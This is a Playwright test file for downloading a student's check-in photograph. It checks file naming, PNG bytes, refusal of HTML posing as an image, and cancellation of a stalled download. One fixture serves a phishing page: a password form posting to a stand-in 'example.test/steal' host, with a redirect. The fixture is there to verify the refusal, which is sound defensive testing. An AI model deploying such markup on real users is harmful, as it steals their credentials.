/*
 * Follows the download of a check-in photograph: a real picture reaches the browser's downloads, a
 * page in its place is refused, and a download that hangs can be cancelled. openEntries leads to
 * the student's Details sheet, and watch records the downloads and new pages that must not occur.
 * Replacement answers for the photograph and the watch are set up before openEntries, so they
 * already apply when the app first asks for the picture.
 */
import { readFile } from 'node:fs/promises';

import type { Download, Page } from '@playwright/test';

import { expect, test as base } from './fixtures';
import { expectAccessible } from './helpers';

// Yesterday's Experiments meeting: Liam Carter's check-in and check-out both have a photograph.
const PHOTO = '**/media/checkin-1.png';

const test = base.extend<{ openEntries: () => Promise<void> }>({
  /** Liam Carter's entries in that meeting, in their Details sheet. */
  openEntries: async ({ page, openClasses }, use) => {
    // The fixture hands over a function instead of opening the sheet at once, so a test can put
    // its routes and listeners in place first.
    await use(async () => {
      await openClasses();
      await page.getByTestId('classes.filter.past').click();
      await page
        .getByTestId(/^classes\.card\./)
        .filter({ hasText: 'Experiments' })
        .first()
        .click();
      await page
        .getByTestId('classDetail.screen')
        .getByTestId(/^classDetail\.student\.\d+$/)
        .filter({ hasText: 'Liam Carter' })
        .getByRole('button', { name: /details/ })
        .click();
      await expect(page.getByRole('dialog', { name: 'Details' })).toBeVisible();
    });
  },
});

/** Every download and every new page the app starts from here on. */
function watch(page: Page) {
  // The same object is returned and then updated by the listeners, so tests read its current state
  // whenever they look at it.
  const seen = { downloads: [] as Download[], pages: 0 };
  page.on('download', (download) => seen.downloads.push(download));
  // New tabs are announced on the context, not on the page they were opened from.
  page.context().on('page', () => (seen.pages += 1));
  return seen;
}

const completedBanner = (page: Page) =>
  page.getByTestId('notification.banner').filter({ hasText: 'Download completed' });

test('a photograph reaches the browser’s downloads under the app’s file name', async ({
  page,
  openEntries,
}) => {
  await openEntries();
  // The wait starts before the click and is awaited after it, so a download that begins at once is
  // not missed.
  const saving = page.waitForEvent('download');
  await page.getByTestId('classDetail.entry.0.download').click();
  const download = await saving;
  // Ten digits with an optional counter: '1234567890.png' and '1234567890_2.png' both match.
  expect(download.suggestedFilename()).toMatch(/^\d{10}(_\d+)?\.png$/);
  // path() waits for the download to finish, so the file is complete when it is read. Its leading
  // bytes are compared because a name ending in .png says nothing about the content.
  const bytes = await readFile(await download.path());
  expect([...bytes.subarray(0, 8)]).toEqual([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);
  await expect(completedBanner(page)).toBeVisible();
  expect(await download.failure()).toBeNull();
});

test('a page served as the photograph is refused: "File not supported", nothing opened', async ({
  page,
  openEntries,
}) => {
  // The answer has status 200, so the refusal has to come from what was served and not from a
  // failed request.
  await page.route(PHOTO, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: '<!doctype html><form action="https://example.test/steal" method="post"><input type="password" name="p"></form><meta http-equiv="refresh" content="0;url=https://example.test/">',
    }),
  );
  const seen = watch(page);
  await openEntries();
  await page.getByTestId('classDetail.entry.0.download').click();
  await expect(page.getByText('File not supported')).toBeVisible();
  await expect(page.getByRole('dialog', { name: 'Details' })).toBeHidden();
  await expect(page.getByTestId('download.size')).toHaveCount(0);
  // These are plain checks without retries, so they come after the refusal message, when the app
  // has made its decision.
  expect(seen.downloads).toEqual([]);
  expect(seen.pages).toBe(0);
  await expect(completedBanner(page)).toHaveCount(0);
});

test('a photograph claimed as a picture but holding a page is refused too', async ({
  page,
  openEntries,
}) => {
  // The content type names a picture this time, so a check of the header alone would let it
  // through; the body has to be looked at.
  await page.route(PHOTO, (route) =>
    route.fulfill({ status: 200, contentType: 'image/png', body: '<!doctype html><p>hi</p>' }),
  );
  const seen = watch(page);
  await openEntries();
  await page.getByTestId('classDetail.entry.0.download').click();
  await expect(page.getByText('File not supported')).toBeVisible();
  expect(seen.downloads).toEqual([]);
  await expect(completedBanner(page)).toHaveCount(0);
});

test('a download that does not come can be cancelled from its overlay', async ({
  page,
  openEntries,
}) => {
  // The photograph's answer never comes.
  await page.route(PHOTO, () => undefined);
  // A route handler that does nothing leaves the request pending, which keeps the overlay up until
  // Cancel is pressed.
  const seen = watch(page);
  await openEntries();
  await page.getByTestId('classDetail.entry.0.download').click();
  const cancel = page.getByRole('button', { name: 'Cancel' });
  await expect(page.getByText('downloading...')).toBeVisible();
  await expectAccessible(page, 'download overlay');
  await cancel.click();
  await expect(page.getByText('Download cancelled')).toBeVisible();
  await expect(page.getByText('downloading...')).toHaveCount(0);
  // Cancelling must not be reported as an unsupported file as well.
  await expect(page.getByText('File not supported')).toHaveCount(0);
  expect(seen.downloads).toEqual([]);
  await expect(completedBanner(page)).toHaveCount(0);

  // The next download goes through as usual.
  await page.unroute(PHOTO);
  // The class detail screen is still open, so the sheet is reached from the student's row and
  // openEntries is not run again. With the route removed, the real photograph is served.
  await page
    .getByTestId('classDetail.screen')
    .getByTestId(/^classDetail\.student\.\d+$/)
    .filter({ hasText: 'Liam Carter' })
    .getByRole('button', { name: /details/ })
    .click();
  const saving = page.waitForEvent('download');
  await page.getByTestId('classDetail.entry.0.download').click();
  expect((await saving).suggestedFilename()).toMatch(/\.png$/);
  await expect(completedBanner(page)).toBeVisible();
});
